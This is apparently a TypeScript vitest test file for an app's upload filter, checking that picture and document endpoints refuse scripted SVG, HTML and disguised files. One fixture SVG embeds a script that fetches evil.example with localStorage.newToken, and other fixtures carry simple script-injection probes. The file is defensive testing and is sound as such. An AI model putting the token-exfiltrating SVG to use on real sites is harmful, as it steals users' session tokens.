import { afterEach, describe, expect, it, vi } from 'vitest'
import { uploadCertificate } from '@/common/util/community/house'
import { upload } from '@/common/util/upload'
import { config } from '@/config'
import { settings } from '@/config/settings'
import { pickerPort } from '@/platform/picker'
import { FakePicker } from '@/platform/picker/fake'
import { uploader, uploadPort } from '@/platform/upload'
import { FakeUpload } from '@/platform/upload/fake'
import { checkedUploads, NOT_A_DOCUMENT, NOT_A_PICTURE } from '@/platform/upload/files'
import { installFakes } from './helpers/fakes'
import { BYTES, pictureFile, textFile } from './helpers/files'

afterEach(() => {
  vi.useRealTimers()
  uploadPort.reset()
  pickerPort.reset()
})

const SVG =
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?"+localStorage.newToken)</script></svg>'
const bytes = (name: string, b: number[], type = '') => new File([new Uint8Array(b)], name, { type })
const utf16le = (s: string) => [0xff, 0xfe, ...[...s].flatMap((c) => [c.charCodeAt(0), 0])]

type Verdict = 'sent' | 'refused'

/** The fakes and an upload server that records what reaches it. */
function uploadServer() {
  const fakes = installFakes()
  const server = new FakeUpload()
  uploadPort.use(server)
  return { fakes, server }
}

// each file against the picture endpoint and the document endpoint
const FILES: [string, () => File, Verdict, Verdict][] = [
  ['a JPEG', () => pictureFile('a.jpg'), 'sent', 'sent'],
  ['a PNG', () => pictureFile('a.png'), 'sent', 'sent'],
  ['a GIF', () => pictureFile('a.gif'), 'sent', 'sent'],
  ['a WebP', () => bytes('a.webp', BYTES.webp, 'image/webp'), 'sent', 'sent'],
  ['an SVG with a script', () => textFile('a.svg', SVG, 'image/svg+xml'), 'refused', 'refused'],
  [
    'an HTML page',
    () => textFile('a.html', '<!doctype html><script>alert(1)</script>', 'text/html'),
    'refused',
    'refused',
  ],
  ['a PNG name on SVG bytes', () => textFile('a.png', SVG, 'image/png'), 'refused', 'refused'],
  ['an empty file', () => textFile('a.png', '', 'image/png'), 'refused', 'sent'],
  ['JPEG bytes under an SVG name', () => bytes('a.svg', BYTES.jpeg), 'refused', 'refused'],
  ['a PDF', () => textFile('a.pdf', '%PDF-1.4\n%\xe2\xe3', 'application/pdf'), 'refused', 'sent'],
  ['a Word file', () => bytes('a.docx', [0x50, 0x4b, 0x03, 0x04, 0x14, 0x00]), 'refused', 'sent'],
  ['a script', () => textFile('a.js', 'alert(1)', 'text/javascript'), 'refused', 'refused'],
  [
    'XML after a byte-order mark and blanks',
    () => textFile('a.txt', '\ufeff \n<?xml version="1.0"?><a/>'),
    'refused',
    'refused',
  ],
  [
    'UTF-16 HTML under a text name',
    () => bytes('a.txt', utf16le('<html><script>x</script>')),
    'refused',
    'refused',
  ],
  ['an XHTML page', () => textFile('a.xhtml', 'plain words'), 'refused', 'refused'],
  [
    'a page name with trailing dots and blanks',
    () => textFile('a.html. .', 'hi<script>x</script>'),
    'refused',
    'refused',
  ],
]

describe('files an upload takes', () => {
  it.each(FILES)(
    '%s: to the picture endpoint %s, to the document endpoint %s',
    async (_, make, picture, document) => {
      const { server } = uploadServer()
      const verdict = async (url: string) => {
        const before = server.requests.length
        const res = await uploader().send({ url, field: 'f', file: make(), timeoutMs: 1000 })
        return server.requests.length > before ? 'sent' : res.status === 415 ? 'refused' : 'lost'
      }
      expect([await verdict(config.uploadImgUrl), await verdict(config.uploadFileUrl)]).toEqual([
        picture,
        document,
      ])
    },
  )

  it('a picture read from its address is looked at too', async () => {
    const { server } = uploadServer()
    const address = `data:image/png;base64,${btoa(SVG)}`
    const res = await uploader().send({
      url: config.uploadImgUrl,
      field: 'file',
      file: address,
      timeoutMs: 1000,
    })
    expect(res).toEqual({ status: 415, body: { message: NOT_A_PICTURE } })
    expect(server.requests).toEqual([])
  })

  it('one address for both endpoints: the field "file" is a picture, any other a document', async () => {
    const server = new FakeUpload()
    const checked = checkedUploads(server, () => ({ pictures: '/up', documents: '/up' }))
    const pdf = () => textFile('a.pdf', '%PDF-1.4')
    const asPicture = await checked.send({ url: '/up', field: 'file', file: pdf(), timeoutMs: 1000 })
    await checked.send({ url: '/up', field: 'mypic', file: pdf(), timeoutMs: 1000 })
    expect([asPicture.status, server.requests.map((r) => r.field)]).toEqual([415, ['mypic']])
  })

  it('a file is judged under the name it goes with: an empty given name keeps its own', async () => {
    const { server } = uploadServer()
    const page = textFile('a.html', 'plain words')
    const res = await uploader().send({
      url: config.uploadFileUrl,
      field: 'mypic',
      file: page,
      fileName: '',
      timeoutMs: 1000,
    })
    expect([res.status, server.requests]).toEqual([415, []])
  })

  it('other endpoints (speech) are not looked at', async () => {
    const { server } = uploadServer()
    await uploader().send({
      url: settings.speechUrl,
      field: 'file',
      file: textFile('a.svg', SVG),
      timeoutMs: 1000,
    })
    expect(server.requests).toHaveLength(1)
  })
})

describe('a refused file, as the pickers tell it', () => {
  const svg = () => textFile('a.png', SVG, 'image/png')

  it.each<[string, (f: File) => Promise<unknown>, string]>([
    ['the upload service, a picture', (f) => upload.upload_file_server(f, '', 'file'), NOT_A_PICTURE],
    ['the upload service, a document', (f) => upload.upload_file_server(f, '', 'mypic'), NOT_A_DOCUMENT],
    [
      'the picture picker',
      (f) => (pickerPort.use(new FakePicker([f])), upload.uploadImg(1, () => undefined)),
      NOT_A_PICTURE,
    ],
    [
      'the house certificate',
      (f) => (pickerPort.use(new FakePicker([f])), uploadCertificate(() => undefined)),
      NOT_A_PICTURE,
    ],
  ])('%s: nothing sent, its reason shown, never "上传成功"', async (_, run, shown) => {
    vi.useFakeTimers()
    const { fakes: f, server } = uploadServer()
    const done = run(svg()).catch(() => undefined)
    await vi.advanceTimersByTimeAsync(2000)
    await done
    expect(server.requests).toEqual([])
    expect(f.ui.toasts.map((t) => t.text)).toEqual([shown])
  })
})
